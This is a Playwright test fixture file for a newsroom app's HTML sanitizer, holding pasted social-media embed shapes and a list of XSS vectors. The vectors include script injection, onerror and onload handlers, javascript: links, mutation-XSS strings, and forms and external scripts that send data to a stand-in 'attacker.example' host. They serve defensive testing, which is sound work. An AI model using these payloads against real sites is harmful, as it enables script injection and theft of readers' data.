/** Note bodies for the browser tests: the embed shapes the newsroom pastes, and XSS vectors. */
import type { Page } from '@playwright/test';

/** Where the vectors would send a reader's data; the tests count any request to it. */
export const ATTACKER = 'http://attacker.example';
export const ATTACKER_HOST = 'attacker.example';

/**
 * Answers every request for another host than this machine with "no content", so that the
 * players and posts framed in bodies stay blank; gives the addresses asked, in order.
 */
export async function answerOutside(page: Page): Promise<string[]> {
  const asked: string[] = [];
  // On the context, so that windows the page opens are answered too.
  await page.context().route(
    (url) => url.hostname !== '127.0.0.1',
    (route) => {
      asked.push(route.request().url());
      return route.fulfill({ status: 204 });
    },
  );
  return asked;
}

/** The addresses of `asked` on the attacker's host. */
export const attackerRequests = (asked: readonly string[]) =>
  asked.filter((address) => new URL(address).hostname === ATTACKER_HOST);

const CAPTIONED = 'class="instagram-media" data-instgrm-captioned ';
const IG_PERMALINK = 'https://www.instagram.com/p/CorvatDemo01/';
const igQuote = (cls: string, permalink = IG_PERMALINK) =>
  `<blockquote ${cls} data-instgrm-permalink="${permalink}" data-instgrm-version="14" ` +
  `style="background:#FFF; border:0; margin:1px; max-width:540px; min-width:326px; padding:0;">` +
  `<div style="padding:16px;"><a href="${permalink}" target="_blank">Ver esta publicación en Instagram</a></div>` +
  `<p><a href="${permalink}" target="_blank">Una publicación compartida de Club (@club)</a></p></blockquote>`;
const TWEET_LINK = 'https://twitter.com/club/status/1799000000000000001?ref_src=twsrc%5Etfw';
const TWEET =
  `<blockquote class="twitter-tweet" data-lang="es"><p lang="es" dir="ltr">¡Qué partido! ⚽</p>` +
  `&mdash; Club (@club) <a href="${TWEET_LINK}">26 de junio de 2026</a></blockquote>`;
const TWEET_VIDEO =
  `<blockquote class="twitter-video" data-status="hidden"><p lang="es" dir="ltr">El gol</p>` +
  `&mdash; Club (@club) <a href="https://twitter.com/club/status/1799000000000000002">26 de junio de 2026</a></blockquote>`;
const FB_POST_HREF = 'https://www.facebook.com/club/posts/1234567890123456';
const FB_POST =
  `<div class="fb-post" data-href="${FB_POST_HREF}" data-width="500" data-show-text="true">` +
  `<blockquote cite="${FB_POST_HREF}" class="fb-xfbml-parse-ignore"><p>Gran noche</p>` +
  `Publicado por <a href="https://www.facebook.com/club">Club</a> en <a href="${FB_POST_HREF}">26 de junio de 2026</a></blockquote></div>`;
const FB_VIDEO_HREF = 'https://www.facebook.com/club/videos/987654321/';
const FB_VIDEO =
  `<div class="fb-video" data-href="${FB_VIDEO_HREF}" data-width="500" data-show-text="false" data-allowfullscreen="true">` +
  `<blockquote cite="${FB_VIDEO_HREF}" class="fb-xfbml-parse-ignore"><a href="${FB_VIDEO_HREF}">El resumen</a></blockquote></div>`;
const FB_FRAME =
  `<iframe src="https://www.facebook.com/plugins/post.php?href=https%3A%2F%2Fwww.facebook.com%2Fclub%2Fposts%2F1&amp;show_text=true&amp;width=500" ` +
  `width="500" height="498" style="border:none;overflow:hidden" scrolling="no" frameborder="0" allowfullscreen="true" ` +
  `allow="autoplay; clipboard-write; encrypted-media; picture-in-picture; web-share"></iframe>`;
const YOUTUBE =
  `<iframe width="560" height="315" src="https://www.youtube.com/embed/dQw4w9WgXcQ" title="YouTube video player" frameborder="0" ` +
  `allow="accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share" ` +
  `referrerpolicy="strict-origin-when-cross-origin" allowfullscreen></iframe>`;
const VIMEO =
  `<div style="padding:56.25% 0 0 0;position:relative;"><iframe src="https://player.vimeo.com/video/76979871?h=8272103f6e" ` +
  `style="position:absolute;top:0;left:0;width:100%;height:100%;" frameborder="0" allow="autoplay; fullscreen; picture-in-picture" allowfullscreen></iframe></div>`;
const IG_FRAME =
  `<iframe class="instagram-media instagram-media-rendered" id="instagram-embed-0" src="https://www.instagram.com/p/CorvatDemo02/embed/captioned/?cr=1&amp;v=14" ` +
  `allowtransparency="true" allowfullscreen="true" frameborder="0" height="560" data-instgrm-payload-id="instagram-media-payload-0" scrolling="no" ` +
  `style="background: white; max-width: 540px; width: calc(100% - 2px); border-radius: 3px;"></iframe>`;
const TIKTOK =
  `<blockquote class="tiktok-embed" cite="https://www.tiktok.com/@club/video/7300000000000000000" data-video-id="7300000000000000000" style="max-width: 605px;min-width: 325px;">` +
  `<section><a target="_blank" title="@club" href="https://www.tiktok.com/@club?refer=embed">@club</a> El gol</section></blockquote>`;

export interface EmbedShape {
  readonly name: string;
  readonly body: string;
  /** The markup the body keeps, as written: the tests compare both as the browser reads them. */
  readonly kept: string;
}

/** The markup with its links opening outside the app, as the body policy leaves them. */
export const linkedOut = (html: string): string =>
  html.replace(/<a ([^>]*)>/g, (tag, attributes: string) => {
    if (!/\bhref="/.test(attributes)) return tag;
    const target = /\btarget="/.test(attributes) ? '' : ' target="_blank"';
    return `<a ${attributes}${target} rel="noopener noreferrer">`;
  });

const SHAPES: readonly EmbedShape[] = [
  {
    name: 'Instagram post, pasted with its script',
    body:
      igQuote('class="instagram-media"') +
      '<script async src="//www.instagram.com/embed.js"></script>',
    kept: igQuote(CAPTIONED),
  },
  {
    name: 'Instagram post the library had drawn',
    body: igQuote('class="instagram-media-rendered"'),
    kept: igQuote(CAPTIONED),
  },
  { name: 'Instagram frame', body: IG_FRAME, kept: IG_FRAME },
  {
    name: 'tweet, pasted with its script',
    body:
      TWEET +
      '<script async src="https://platform.twitter.com/widgets.js" charset="utf-8"></script>',
    kept: TWEET,
  },
  { name: 'tweeted video', body: TWEET_VIDEO, kept: TWEET_VIDEO },
  {
    name: 'Facebook post, pasted with its SDK',
    body:
      '<div id="fb-root"></div><script async defer crossorigin="anonymous" src="https://connect.facebook.net/es_LA/sdk.js#xfbml=1&amp;version=v19.0"></script>' +
      FB_POST,
    kept: '<div id="fb-root"></div>' + FB_POST,
  },
  { name: 'Facebook video', body: FB_VIDEO, kept: FB_VIDEO },
  { name: 'Facebook frame', body: FB_FRAME, kept: FB_FRAME },
  { name: 'YouTube player', body: YOUTUBE, kept: YOUTUBE },
  { name: 'Vimeo player in its box', body: VIMEO, kept: VIMEO },
  {
    name: 'TikTok video, pasted with its script',
    body: TIKTOK + '<script async src="https://www.tiktok.com/embed.js"></script>',
    kept: TIKTOK,
  },
  {
    name: 'a protocol-relative player',
    body: YOUTUBE.replace('https://www.youtube.com', '//www.youtube.com'),
    kept: YOUTUBE,
  },
  {
    name: "ids of the app's own",
    body: '<div id="contenido-nota">a</div><div id="detail-top"></div><p id="banner-container">b</p><div id="fb-root"></div>',
    kept: '<div>a</div><div></div><p>b</p><div id="fb-root"></div>',
  },
];

export const EMBED_SHAPES: readonly EmbedShape[] = SHAPES.map((shape) => ({
  ...shape,
  kept: linkedOut(shape.kept),
}));

/** One body holding every shape that an embed library of the app renders. */
export const EMBEDS_BODY = [
  '<p>Así lo vivieron las redes:</p>',
  igQuote('class="instagram-media-rendered"'),
  TWEET,
  FB_POST,
  YOUTUBE,
  FB_FRAME,
].join('\n');

export const EMBEDDED = {
  instagram: IG_PERMALINK,
  tweet: TWEET_LINK,
  facebook: FB_POST_HREF,
};

/**
 * Each sets `window.__xss`, opens a dialog or sends a request to the attacker, should it run.
 * "click" names an element the test taps, for vectors that wait for a tap (by the end of its id:
 * the body policy puts a prefix before every id).
 */
export interface XssVector {
  readonly name: string;
  readonly html: string;
  readonly click?: string;
}

export const XSS_VECTORS: readonly XssVector[] = [
  { name: 'script', html: `<script>window.__xss='script';alert(1)</script>` },
  { name: 'outside script', html: `<script src="${ATTACKER}/x.js"></script>` },
  { name: 'img onerror', html: `<img src="x-missing.png" onerror="window.__xss='img';alert(1)">` },
  {
    name: 'svg onload',
    html: `<svg onload="window.__xss='svg';alert(1)"><circle r="4"></circle></svg>`,
  },
  { name: 'script in svg', html: `<svg><script>window.__xss='svg-script'</script></svg>` },
  {
    name: 'javascript: link',
    html: `<a id="xss-link" href="javascript:window.__xss='link';alert(1)">leer más</a>`,
    click: '[id$="xss-link"]',
  },
  {
    name: 'javascript: link, cased and encoded',
    html: `<a id="xss-link2" href=" JaVa&#115;cript&colon;window.__xss='link2'">ver</a>`,
    click: '[id$="xss-link2"]',
  },
  {
    name: 'iframe srcdoc',
    html: `<iframe srcdoc="<script>parent.__xss='srcdoc'</script>"></iframe>`,
  },
  { name: 'iframe javascript:', html: `<iframe src="javascript:parent.__xss='frame'"></iframe>` },
  { name: 'iframe of an unknown host', html: `<iframe src="${ATTACKER}/frame.html"></iframe>` },
  { name: 'base', html: `<base href="${ATTACKER}/">` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${ATTACKER}/refresh">` },
  {
    name: 'form action',
    html: `<form action="${ATTACKER}/steal" method="get"><input name="q" value="x"><button id="xss-submit">Enviar</button></form>`,
    click: '[id$="xss-submit"]',
  },
  {
    name: 'button formaction',
    html: `<button id="xss-formaction" formaction="${ATTACKER}/steal">Enviar</button>`,
    click: '[id$="xss-formaction"]',
  },
  {
    name: 'mutation XSS through form and math',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src="x-missing.png" onerror="window.__xss='mxss'">`,
  },
  {
    name: 'mutation XSS through svg and style',
    html: `<svg></p><style><a id="</style><img src=x-missing.png onerror=window.__xss='mxss2'>">`,
  },
  {
    name: 'mutation XSS through noscript',
    html: `<noscript><p title="</noscript><img src=x-missing.png onerror=window.__xss='mxss3'>"></noscript>`,
  },
  { name: 'outside style sheet', html: `<link rel="stylesheet" href="${ATTACKER}/x.css">` },
  { name: 'style import', html: `<style>@import url("${ATTACKER}/y.css");</style>` },
  {
    name: 'object',
    html: `<object data="${ATTACKER}/x.swf"></object><embed src="${ATTACKER}/y.swf">`,
  },
];

/**
 * What in `root` could run or reach outside: elements of kinds that do, event handlers,
 * javascript: addresses, srcdoc, form targets, frames of other hosts, anything outside HTML.
 * Self-contained, for `locator.evaluate`.
 */
export function executableParts(root: Element): string[] {
  const tags = new Set(
    'script style link base meta form input button select textarea object embed frame frameset noscript'.split(
      ' ',
    ),
  );
  const frameHosts =
    /^https:\/\/(www\.youtube\.com|player\.vimeo\.com|www\.facebook\.com|www\.instagram\.com)\//;
  const found: string[] = [];
  for (const element of root.querySelectorAll('*')) {
    const tag = element.localName;
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`${tag} outside HTML`);
    if (tags.has(tag)) found.push(tag);
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name)) found.push(`${tag}[${name}]`);
      if (['srcdoc', 'action', 'formaction'].includes(name)) found.push(`${tag}[${name}]`);
      if (/^\s*javascript:/i.test(value)) found.push(`${tag}[${name}] javascript:`);
    }
    if (tag === 'iframe' && !frameHosts.test(element.getAttribute('src') ?? '')) {
      found.push(`iframe of ${element.getAttribute('src') ?? 'no address'}`);
    }
  }
  return found;
}

/**
 * The sanitizer reads a body in a frame of its own that never shows, and the page's policy
 * (base-uri 'none'), which the frame takes, refuses a <base> there too, with this console line;
 * the body keeps none.
 */
export const BASE_REFUSED =
  /^Setting the document's base URI to 'http:\/\/attacker\.example\/' violates/;

/**
 * That frame runs no script: the browser logs each event handler attribute of a body it reads
 * there as blocked, with this console line, and reports nothing to the page's policy.
 */
export const HANDLER_BLOCKED =
  /^Blocked script execution in 'about:blank' because the document's frame is sandboxed/;

/** Both lines of a hostile body's reading, in one pattern (a fixture option takes one list). */
export const READING_LINES = new RegExp(`${BASE_REFUSED.source}|${HANDLER_BLOCKED.source}`);

/** A text field that would run, were it markup. */
export const HOSTILE_TEXT = `<img src="x-missing.png" onerror="window.__xss='text';alert(1)"><script>window.__xss='text2'</script>`;
